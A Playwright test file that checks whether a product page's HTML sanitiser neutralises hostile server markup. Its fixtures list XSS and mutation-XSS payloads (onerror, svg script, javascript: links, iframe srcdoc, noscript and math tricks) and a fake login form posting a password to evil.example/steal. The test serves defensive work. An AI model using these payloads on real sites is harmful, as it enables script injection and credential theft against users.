/*
 * Feeds hostile HTML to a page that renders server markup and checks that none of it runs or
 * survives in a dangerous form. Each host knows how to replace the HTML in its own API answer, and
 * each fixture is one piece of markup to try. A test installs its watcher, overrides the answer,
 * opens the page and clicks the links that remain. It then looks three ways: a flag that payloads
 * would set, a walk over the built document, and the escapes collected by the watcher.
 */
import type { Page } from '@playwright/test'
import { expect, test } from '../fixtures'
import { ready, visiblePage } from '../helpers'
import { watchEscapes } from './switches'

// The page's security policy would stop inline script on its own; without it these checks see what
// the sanitiser alone lets through.
test.use({ bypassCSP: true })

/**
 * The payload merely sets a flag on window. The tests read the same name back, so the two must
 * change together.
 */
const PWN = 'window.__pwned=1'

/** Server HTML that must reach the page harmless. */
const FIXTURES: [string, string][] = [
  ['an img with onerror', `<img src=x onerror="${PWN}">`],
  ['script inside svg', `<svg><script>${PWN}</script></svg>`],
  ['an svg animation handler', `<svg><animate onbegin="${PWN}" attributeName="x" dur="1s"></animate></svg>`],
  ['a javascript: link', `<a href="javascript:${PWN}">查看详情</a>`],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript&colon;window.__pwned=1">查看详情</a>'],
  ['an iframe', `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><iframe src="javascript:parent.__pwned=1"></iframe>`],
  ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="password" type="password"><button>登录</button></form>'],
  ['a form running script', `<form action="javascript:${PWN}"><button>提交</button></form>`],
  ['a fixed overlay by style', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>'],
  ['an overlay by our own class', '<div class="van-overlay van-popup">请重新登录</div>'],
  ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
  ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
  ['a details toggle handler', `<details open ontoggle="${PWN}"><summary>规格</summary></details>`],
  ['mXSS through svg and style', `<svg></p><style><a id="</style><img src=1 onerror=${PWN}>">`],
  ['mXSS through math and a table', `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}>`],
  ['mXSS through noscript', `<noscript><p title="</noscript><img src=x onerror=${PWN}>"></noscript>`],
  [
    'audio and video from a foreign host',
    '<video controls autoplay muted preload="auto" src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video>' +
      '<video controls autoplay muted preload="auto"><source src="https://evil.example/v.webm" type="video/webm"><track default kind="subtitles" src="https://evil.example/v.vtt"></video>' +
      '<audio controls autoplay preload="auto" src="//evil.example/a.mp3"></audio>',
  ],
]

/** Every page that shows server HTML, and how its HTML is fed to it. */
const HOSTS = [
  {
    name: 'product introduction',
    url: '/pages/goods_details/index?id=7',
    // Keeps the rest of the product's answer and swaps only its content, so the page renders as
    // usual around the hostile HTML.
    feed: (page: Page, html: string) =>
      page.evaluate(
        (h) => window.__demo.override('store/product/detail/:id', (d: Record<string, unknown>) => ({ ...d, content: { content: h } })),
        html,
      ),
  },
]

/** What must not be anywhere in the document, found by walking it as the browser built it. */
function dangers(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const found: string[] = []
    // Scripts count only under body, which leaves those in the head out. The style, link, svg and
    // math elements count only inside .rich-text, because the app may use its own elsewhere.
    const tags = 'body script, iframe, frame, object, embed, form, base, meta[http-equiv="refresh"], .rich-text :is(style, link, svg, math)'
    for (const el of document.querySelectorAll(tags)) {
      found.push(`<${el.tagName.toLowerCase()}>`)
    }
    for (const el of document.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        // Browsers ignore tabs and line breaks inside a URL scheme, so whitespace and control
        // characters go first and case is levelled. Entities are already decoded in attr.value, so
        // the &#106;avascript&colon; fixture would show here as javascript:.
        const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
        if (attr.name.startsWith('on')) found.push(`${el.tagName.toLowerCase()} ${attr.name}`)
        // The report keeps sixteen characters, enough to recognise the value:
        // javascript:window.__pwned=1 is listed as javascript:windo.
        if (/^(javascript|vbscript):/.test(value)) found.push(`${el.tagName.toLowerCase()} ${attr.name}=${value.slice(0, 16)}`)
      }
    }
    for (const el of document.querySelectorAll('.rich-text *')) {
      if (['style', 'class', 'id'].some((a) => el.hasAttribute(a))) found.push(`${el.tagName.toLowerCase()} with style, class or id`)
      // Reads the computed position, so an overlay is found whether it comes from an inline style
      // or from a stylesheet rule matching a class.
      if (['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position)) found.push(`${el.tagName.toLowerCase()} placed over the page`)
    }
    return found
  })
}

for (const host of HOSTS) {
  test.describe(host.name, () => {
    // Fixtures are the inner loop, so a page added to HOSTS is run against the whole list.
    for (const [name, html] of FIXTURES) {
      test(`${name} reaches the page harmless`, async ({ page }) => {
        await ready(page)
        const escapes = watchEscapes(page)
        // The override must be in place before the page opens, or the first load would get the
        // normal answer. The opening marker proves the HTML was rendered; the closing one is not
        // awaited, as an unclosed fixture can swallow it.
        await host.feed(page, `<p>介绍开始</p>${html}<p>介绍结束</p>`)
        await page.evaluate((url) => window.__demo.open(url), host.url)
        const rich = visiblePage(page).locator('.rich-text')
        await expect(rich).toContainText('介绍开始')
        // Let broken images fail and animations begin before looking.
        await page.waitForTimeout(400)
        // dispatchEvent fires the click without waiting for the link to be visible or uncovered,
        // so a hidden link is tried too. Fixtures that leave no link skip the loop.
        for (const link of await rich.locator('a').all()) await link.dispatchEvent('click')
        await page.waitForTimeout(200)

        // The iframe fixtures set the flag through parent, so a script that runs in a direct child
        // frame shows up here as well.
        expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
        expect(await dangers(page)).toEqual([])
        expect(escapes).toEqual([])
      })
    }
  })
}
